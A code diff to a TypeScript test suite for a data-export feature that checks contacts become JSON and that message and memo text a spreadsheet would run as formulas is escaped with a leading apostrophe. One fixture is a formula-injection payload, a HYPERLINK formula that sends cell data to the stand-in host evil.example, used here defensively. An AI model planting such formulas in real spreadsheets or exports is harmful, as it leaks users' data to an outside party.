@@ -122,7 +122,7 @@ for (const target of databaseTargets()) {
         assert.match(vcf, /^TEL;TYPE=CELL:138 0013 8000\r$/m);
         assert.deepEqual(
           JSON.parse(entries.get('contacts.json')?.toString('utf8') ?? ''),
-          own.holdings.contacts.map((contact) => contact.content),
+          own.holdings.contacts.map((contact) => JSON.parse(contact.content) as unknown),
         );
 
         const rows = (name: string) => parse(csvEntry(entries, name)) as string[][];
@@ -200,6 +200,48 @@ for (const target of databaseTargets()) {
           }
         });
       }
+
+      it('writes texts a spreadsheet would run as formulas inert, and contacts as JSON', async () => {
+        const mobile = newMobile();
+        const token = await suite.server.signIn(mobile);
+        const formula = '=HYPERLINK("http://evil.example/?x="&A1,"click")';
+        const uploads = [
+          {
+            path: '/addressList/store',
+            field: 'mobile_info',
+            records: [
+              contactOf('张伟', '+86 138 0013 8000'),
+              { mobile: '13912345678', name: '李娜', content: '不是JSON' },
+            ],
+          },
+          {
+            path: '/messageRecord/store',
+            field: 'message_info',
+            records: [{ time: '-1', mobile: 10086, content: formula }],
+          },
+        ];
+        for (const { path, field, records } of uploads) {
+          const stored = await suite.server.post(
+            path,
+            { [field]: JSON.stringify(records) },
+            { token },
+          );
+          assert.equal(stored.envelope.code, 200, stored.envelope.msg);
+        }
+        const memo = await suite.server.post('/memo/store', { content: '@所有人 开会' }, { token });
+        assert.equal(memo.envelope.code, 200);
+
+        const entries = await readZip(
+          (await exportOf(token, await suite.server.sendCode(mobile))).rawPayload,
+        );
+        const rows = (name: string) => parse(csvEntry(entries, name)) as string[][];
+        assert.deepEqual(rows('messages.csv')[1], ["'-1", '10086', `'${formula}`]);
+        assert.equal(rows('memos.csv')[1]?.[1], "'@所有人 开会");
+        assert.deepEqual(JSON.parse(entries.get('contacts.json')?.toString('utf8') ?? ''), [
+          JSON.parse(contactOf('张伟', '+86 138 0013 8000').content),
+          '不是JSON',
+        ]);
+      });
 
       it('exports an empty account as files with headers only', async () => {
         const mobile = newMobile();
